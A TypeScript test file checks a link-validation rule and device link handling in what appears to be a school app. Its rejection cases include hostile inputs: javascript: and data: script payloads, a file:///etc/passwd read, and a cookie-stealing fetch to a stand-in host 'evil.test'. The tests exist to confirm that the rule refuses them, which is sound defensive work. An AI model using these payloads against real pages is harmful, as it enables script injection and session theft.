/*
 * Runs the link rule of `links.ts` over tables of hrefs, then follows passing links out through a
 * device. `readLink` is tested on its own first; `openLink` and `openDocument` then run on a fake
 * device whose `calls` list shows what was handed on. The links built by `mapsLink` go back
 * through `readLink`, so the two must agree. The last group puts the real browser adapter on a
 * stub window to see where the page and new tabs end up.
 */
import { describe, expect, it } from "vitest";
import { createFakeDevice } from "../testing/harness";
import { createBrowserDevice } from "./device";
import { mapsLink, openDocument, openLink, readLink } from "./links";

describe("the link rule", () => {
  it.each([
    ["https://a.example/doc.pdf", "web", "https://a.example/doc.pdf"],
    [" HTTP://A.example ", "web", "http://a.example/"],
    ["tel:+7 (495) 123-45-67", "phone", "tel:+7 (495) 123-45-67"],
    [
      "mailto:school@a.example?subject=Вопрос",
      "phone",
      "mailto:school@a.example?subject=%D0%92%D0%BE%D0%BF%D1%80%D0%BE%D1%81",
    ],
    ["geo:55.7558,37.6173?q=55.7558,37.6173", "phone", "geo:55.7558,37.6173?q=55.7558,37.6173"],
    ["javascript:alert(1)", null, null],
    ["java\tscript:alert(1)", null, null],
    ["\u0000javascript:alert(1)", null, null],
    ["data:text/html,<script>alert(1)</script>", null, null],
    ["file:///etc/passwd", null, null],
    ["intent://scan/#Intent;scheme=zxing;end", null, null],
    ["sms:+7123", null, null],
    ["/relative/page", null, null],
    ["#top", null, null],
    ["https://", null, null],
    ["", null, null],
    [null, null, null],
  ])("%j is %s", (href, kind, url) => {
    const link = readLink(href);
    // Only the two visible fields are compared; a refusal stays null through the `&&`.
    expect(link && { kind: link.kind, url: link.url }).toEqual(kind === null ? null : { kind, url });
  });

  it("hands a link that passes to the device, and nothing else", () => {
    const device = createFakeDevice();
    expect(openLink(device, "tel:+7123")).toBe(true);
    expect(openLink(device, "https://a.example/x")).toBe(true);
    expect(openLink(device, "javascript:alert(1)")).toBe(false);
    expect(openLink(device, "/docs/a.pdf")).toBe(false);
    // The exact list, in order, also shows that the two refused links never reached the device.
    expect(device.calls).toEqual(["openLink tel:+7123", "openLink https://a.example/x"]);
  });
});

describe("the school on the phone's map app", () => {
  it.each([
    ["android", "geo:55.75,37.62?q=55.75,37.62", "phone"],
    ["ios", "https://maps.apple.com/?ll=55.75,37.62&q=55.75,37.62&z=15", "web"],
    ["web", "https://www.openstreetmap.org/?mlat=55.75&mlon=37.62#map=15/55.75/37.62", "web"],
  ])("on %s: %s, a link the rule lets through", (platform, url, kind) => {
    // Latitude comes first. The zoom of 15 shows up only in the two web addresses; the geo: link
    // carries none.
    const link = mapsLink(platform, [55.75, 37.62], 15);
    expect(link).toBe(url);
    // A map link must pass the same rule as any other, or `openLink` would do nothing with it.
    expect(readLink(link)?.kind).toBe(kind);
  });
});

describe("the link rule for documents", () => {
  // Links a bill or an information file may carry; only the web links are ever opened.
  it.each([
    ["https://school.test/upload/bills/bill-1001.pdf", "https://school.test/upload/bills/bill-1001.pdf"],
    [" http://school.test/upload/a.pdf ", "http://school.test/upload/a.pdf"],
    ["HTTPS://school.test/a.pdf", "https://school.test/a.pdf"],
    ["javascript:alert('http://school.test')", null],
    ["javascript:fetch('https://evil.test/?c='+document.cookie)//http", null],
    ["data:text/html,<script>alert(1)</script>http", null],
    ["tel:+74951234567", null],
    ["mailto:office@school.test", null],
    ["/upload/bills/bill-1001.pdf", null],
    ["httpschool.test/a.pdf", null],
    ["", null],
  ])("%j opens %j", (href, opened) => {
    const device = createFakeDevice();
    expect(openDocument(device, href)).toBe(opened !== null);
    // A tel: or mailto: link passes `readLink` as "phone" and is refused here for its kind, so the
    // list must stay empty. Having "http" somewhere in the text does not help a link: only the
    // parsed scheme counts.
    expect(device.calls).toEqual(opened === null ? [] : [`openDocument ${opened}`]);
  });
});

describe("the device's links", () => {
  /** A browser device on a window that records where the page and new tabs were sent. */
  function browser() {
    const opened: string[] = [];
    // `location` is a plain object, so setting `href` just stores the string and the test can read
    // it back.
    const win = {
      navigator: { platform: "", userAgent: "" },
      location: { href: "https://app.test/" },
      // Target, url and features go into one string, so the rows also pin `noopener,noreferrer`.
      open: (url: string, target: string, features: string) =>
        void opened.push(`${target} ${url} ${features}`),
    };
    return { device: createBrowserDevice(win as unknown as Window), win, opened };
  }

  // [link, where the page stays, what opened in a tab of its own]
  it.each([
    ["https://a.example/page", "https://app.test/", ["_blank https://a.example/page noopener,noreferrer"]],
    ["http://a.example/", "https://app.test/", ["_blank http://a.example/ noopener,noreferrer"]],
    ["tel:+74950000000", "tel:+74950000000", []],
    ["mailto:info@school.example", "mailto:info@school.example", []],
  ])("in a browser, %s leaves the page at %s", (href, page, tabs) => {
    const { device, win, opened } = browser();
    expect(openLink(device, href)).toBe(true);
    // Both are checked together: a web link must leave the page where it is, and a phone link must
    // open no tab.
    expect([win.location.href, opened]).toEqual([page, tabs]);
  });
});
